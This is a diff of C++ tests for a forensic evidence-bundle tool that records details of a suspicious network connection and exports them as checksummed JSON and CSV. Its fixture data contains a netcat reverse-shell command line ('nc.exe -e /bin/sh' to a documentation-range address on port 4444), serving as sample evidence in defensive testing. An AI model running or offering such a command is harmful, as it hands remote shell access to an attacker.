@@ -27,16 +27,16 @@ EvidenceInput Input() {
   EvidenceInput input;
   input.at = kAt;
   input.traceRows = {"1  1 ms  192.0.2.1  gateway", "2  *  Timeout"};
-  input.connection = {"nc.exe",
-                      "/tmp/.x/nc.exe",
-                      std::string(64, 'b'),
-                      "",
-                      "2026-12-13T15:40:00Z",
-                      "mallory",
-                      "nc.exe -e /bin/sh 198.51.100.66 4444\n\x1b[31m",
-                      4321,
-                      "198.51.100.66",
-                      4444};
+  core::ConnectionFacts& c = input.connection;
+  c.name = "nc.exe";
+  c.path = "/tmp/.x/nc.exe";
+  c.sha256 = std::string(64, 'b');
+  c.startTime = "2026-12-13T15:40:00Z";
+  c.user = "mallory";
+  c.commandLine = {"nc.exe", "-e", "/bin/sh 198.51.100.66 4444\n\x1b[31m"};
+  c.pid = 4321;
+  c.remoteAddress = "198.51.100.66";
+  c.remotePort = 4444;
   core::JournalRow row;
   row.firstSeen = core::UtcText(kAt - 120);
   row.lastSeen = core::UtcText(kAt);
@@ -90,7 +90,9 @@ TEST(EvidenceBundle, IsVerifiedBySha256sumAndReadByPython) {
           "' && python3 -c '\n"
           "import csv, json\n"
           "c = json.load(open(\"connection.json\"))\n"
-          "assert c[\"command_line\"] == \"nc.exe -e /bin/sh 198.51.100.66 4444\\n\\x1b[31m\", c\n"
+          "assert c[\"command_line\"] == [\"nc.exe\", \"-e\", \"/bin/sh 198.51.100.66 "
+          "4444\\n\\x1b[31m\"], c\n"
+          "assert c[\"start_time\"] == \"2026-12-13T15:40:00Z\", c\n"
           "assert c[\"pid\"] == 4321 and c[\"remote_port\"] == 4444 and c[\"user\"] == "
           "\"mallory\"\n"
           "h = json.load(open(\"host.json\"))\n"
@@ -120,6 +122,21 @@ TEST(EvidenceBundle, IsVerifiedBySha256sumAndReadByPython) {
   const std::string top = "kelvaro-evidence-20261213T154222Z/";
   EXPECT_EQ(listed, top + "MANIFEST.sha256 " + top + "capture.txt " + top + "connection.json " +
                         top + "host.json " + top + "journal.csv " + top + "trace.log\n");
+}
+
+TEST(EvidenceBundle, AStartOrCommandLineNotKnownSaysWhyInItsPlace) {
+  core::ConnectionFacts facts;
+  facts.name = "sleep";
+  facts.startTimeProblem = "the capture did not give the process's start";
+  facts.commandLineProblem = "the process has ended";
+  const std::string json = core::ConnectionJson(facts);
+  EXPECT_NE(
+      json.find(R"("start_time":{"not_available":"the capture did not give the process's start"})"),
+      std::string::npos)
+      << json;
+  EXPECT_NE(json.find(R"("command_line":{"not_available":"the process has ended"})"),
+            std::string::npos)
+      << json;
 }
 
 TEST(EvidenceBundle, ASecondBundleOfTheSameSecondGetsANameOfItsOwn) {
